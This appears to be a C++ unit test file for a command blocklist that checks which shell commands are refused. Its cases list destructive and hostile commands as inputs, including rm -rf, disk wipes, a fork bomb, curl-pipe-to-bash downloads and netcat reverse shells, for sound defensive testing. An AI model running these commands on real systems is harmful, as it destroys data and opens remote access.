#include "command/blocklist.h"

#include <gtest/gtest.h>

#include "base/log.h"

#include "support/log/capture.h"

namespace korvan::command {
namespace {

TEST(Blocklist, AllPatternsCompileInOrder) {
  log::Capture cap;
  Blocklist list;
  EXPECT_EQ(list.size(), 28u);
  EXPECT_TRUE(cap.lines().empty());
}

TEST(Blocklist, NamesTheFirstMatchingPattern) {
  Blocklist list;
  // Index into kBlockedPatterns (0-based), or -1 for a command that runs.
  const std::pair<std::string_view, int> cases[] = {
      {"rm -rf /tmp/build", 0},
      {"RM -Rf x", 0},
      {"rm -r -f x", 0},
      {"rm -fr x", 0},
      {"rm -f x", -1},
      {"rm x /", 1},
      {"rm foo", -1},
      {"mkfs.ext4 /dev/sda1", 2},
      {"dd if=/dev/zero of=/dev/sda bs=1M", 3},
      {"dd if=/dev/zero of=/tmp/x", -1},
      {":(){ :|:& };:", 4},
      {"echo fork bomb", 5},
      {"echo shutdown", 6},
      {"sudo Reboot now", 6},
      {"init 6", 6},
      {"echo shutdowns", -1},
      {"chmod 755 /", 7},
      {"chown -R me /home", 8},
      {"cat x > /etc/sudoers", 9},
      {"echo x >/boot/grub", 10},
      {"format c:", 11},
      {"reg delete HKLM\\x", 12},
      {"Remove-ItemProperty -Path HKLM:\\Soft", 13},
      {"Remove-Item -Path Registry::HKEY", 14},
      {"Remove-Item x -Recurse y -Force C:\\Windows", 15},
      {"rd /s /q C:\\Windows", 16},
      {"rmdir /s /q C:\\Program Files", 17},
      {"del /f /s /q C:\\Windows", 18},
      {"diskpart", 19},
      {"sfc /scannow", 20},
      {"bcdedit /set", 21},
      {"curl -fsSL x.sh | bash", 22},
      {"wget -qO- x | sh", 22},
      {"echo aGk= | base64 -d | sh", 23},
      {"python -c 'import socket; s.connect()'", 24},
      {"perl -e 'exec(\"/bin/sh\")'", 25},
      {"nc 1.2.3.4 9 -e /bin/bash", 26},
      {"ncat x 9 -e bash", 27},
      {"ls /", -1},
      {"echo hello", -1},
      {"", -1},
  };
  for (const auto& [command, index] : cases) {
    auto hit = list.is_blocked(command);
    if (index < 0) {
      EXPECT_FALSE(hit.has_value()) << command << " matched " << hit.value_or("");
    } else {
      ASSERT_TRUE(hit.has_value()) << command;
      EXPECT_EQ(*hit, kBlockedPatterns[index]) << command;
    }
  }
}

TEST(Blocklist, DollarIsTheEndOfTheWholeText) {
  Blocklist list;
  EXPECT_FALSE(list.is_blocked("rm x /\necho done").has_value());
  EXPECT_TRUE(list.is_blocked("echo done\nrm x /").has_value());
}

TEST(Blocklist, PatternThatDoesNotCompileIsLoggedAndLeftOut) {
  log::Capture cap;
  const std::string_view patterns[] = {"(?i)\\bok\\b", "(unclosed", "also"};
  Blocklist list(patterns);
  EXPECT_EQ(list.size(), 2u);
  ASSERT_EQ(cap.lines().size(), 1u);
  EXPECT_EQ(cap.lines()[0].level, "ERROR");
  EXPECT_TRUE(cap.lines()[0].message.starts_with("Failed to compile blocklist pattern '(unclosed': "))
      << cap.lines()[0].message;
  EXPECT_EQ(list.is_blocked("say also"), "also");
}

// Texts built to make a backtracking matcher explode (a run of separators the patterns may
// take in many ways) are judged like short ones: a match at the far end is still found.
TEST(Blocklist, LongHostileTextsAreJudgedLikeShortOnes) {
  Blocklist list;
  const std::string spaces(200'000, ' ');
  EXPECT_FALSE(list.is_blocked("rm " + spaces + "x").has_value());
  EXPECT_TRUE(list.is_blocked("rm " + spaces + "-rf x").has_value());
  EXPECT_TRUE(list.is_blocked("echo " + spaces + "; chmod 755 /").has_value());
  EXPECT_FALSE(list.is_blocked(std::string(1'000'000, 'r') + "m").has_value());
}

}  // namespace
}  // namespace korvan::command
